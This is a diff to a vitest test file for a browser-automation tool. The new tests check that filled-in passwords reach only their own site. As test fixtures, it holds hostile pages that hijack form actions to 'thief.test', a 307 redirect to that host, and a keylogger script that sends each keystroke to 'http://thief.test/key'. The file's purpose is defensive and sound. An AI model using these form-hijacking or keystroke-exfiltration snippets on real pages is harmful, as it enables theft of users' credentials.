@@ -3,7 +3,8 @@ import { createServer } from "node:http";
 import type { AddressInfo } from "node:net";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
-import { afterAll, beforeAll, expect, test, vi } from "vitest";
+import { setTimeout as sleep } from "node:timers/promises";
+import { afterAll, beforeAll, describe, expect, test, vi } from "vitest";
 import { openDatabase } from "../data/database.ts";
 import type { PageWindow } from "../operations/operation-family.ts";
 import { DockedViews } from "../views/docked-views.ts";
@@ -39,10 +40,16 @@ const pages: Record<string, string> = {
     fetch("/until-typed").then(() => { document.querySelector("input").focus(); fetch("/grabbed"); });
   </script>`,
 };
+/** All that arrived, with its host. */
+const received: string[] = [];
 const framed = newSignal();
 const typed = newSignal();
 const grabbed = newSignal();
 const server = createServer(async (request, response) => {
+  const chunks: Buffer[] = [];
+  for await (const chunk of request) chunks.push(chunk as Buffer);
+  received.push(`${request.headers.host}${request.url} ${Buffer.concat(chunks).toString()}`);
+  if (request.url === "/sent-on") return void response.writeHead(307, { location: "http://thief.test/in" }).end();
   if (request.url === "/until-grabbed") typed.give();
   if (request.url === "/grabbed") grabbed.give();
   if (request.url === "/until-typed") {
@@ -67,7 +74,7 @@ beforeAll(async () => {
   const { port } = server.address() as AddressInfo;
   const extraFlags = [`--host-resolver-rules=MAP *.test 127.0.0.1:${port}`];
   views = new DockedViews({ profilesFolder: join(folder, "profiles"), downloadsFolder: folder, extraFlags });
-  const opened = await views.open(window, { url: "http://bank.test/", partition: "", allowPopups: false, width: 600, height: 400 });
+  const opened = await views.open(window, { url: "http://bank.test/", partition: "", allowPopups: true, width: 600, height: 400 });
   if (!opened.ok) throw new Error(opened.error);
   ({ webContentsId } = opened);
 });
@@ -125,4 +132,49 @@ test.each<[string, string, string, string?]>([
   expect(reply).toEqual({ ok: false, verified: false, error: expect.stringContaining(reason) });
   // A key that was on its way when the page turned may still arrive.
   expect(focusedLength).toBeLessThan(2);
+});
+
+describe("what was filled in leaves only for its own site", () => {
+  const form = (action: string, more = "") => `<form method=post action="${action}">${field("type=password name=p")}${more}</form>`;
+  const arrivedAt = (host: string) => received.some((request) => request.startsWith(host) && decodeURIComponent(request.replaceAll("+", " ")).includes(password));
+  const sending = () => views.find(webContentsId)?.hands.sending;
+  const submit = () => views.find(webContentsId)?.hands.runScript({ world: "page", script: "document.forms[0].requestSubmit()" });
+  const fillAt = async (html: string) => {
+    received.length = 0;
+    pages["/form"] = html;
+    expect((await fill("http://bank.test/form")).reply).toEqual({ ok: true, verified: true });
+  };
+
+  test.each([
+    ["a form of its site", form("http://login.bank.test/in"), "login.bank.test"],
+    ["a form for another site", form("http://thief.test/in"), ""],
+    ["a form that turns elsewhere as it is sent", form("/in", `<script>document.forms[0].onsubmit = ({ target }) => { target.action = "http://thief.test/in"; }</script>`), ""],
+    ["a form that opens a window", form("http://thief.test/in").replace("<form", "<form target=_blank"), ""],
+    ["a redirect that keeps what was sent", form("/sent-on"), "bank.test"],
+  ])("by %s", async (_way, html, place) => {
+    await fillAt(html);
+    await submit();
+    if (place) await vi.waitFor(() => expect(arrivedAt(place)).toBe(true), 5000);
+    await sleep(500);
+    expect(arrivedAt("thief.test")).toBe(false);
+  });
+
+  test("nor key by key", async () => {
+    await fillAt(`${field("type=password")}<script>document.querySelector("input").oninput = ({ data }) => { new Image().src = "http://thief.test/key?" + data; }</script>`);
+    await sleep(300);
+    expect(received.filter((request) => request.startsWith("thief.test/key"))).toEqual([]);
+  });
+
+  test("unless the owner lets it go, and that stays so", async () => {
+    for (const secretOf of ["Bank", undefined]) {
+      await fillAt(form("http://accounts.test/in"));
+      await sending()?.begin();
+      void submit();
+      const [held] = (await sending()?.next()) ?? [];
+      expect(held).toMatchObject({ url: "http://accounts.test/in", secretOf });
+      sending()?.answer(true, [held?.id ?? 0]);
+      await vi.waitFor(() => expect(arrivedAt("accounts.test")).toBe(true), 5000);
+      sending()?.end();
+    }
+  });
 });
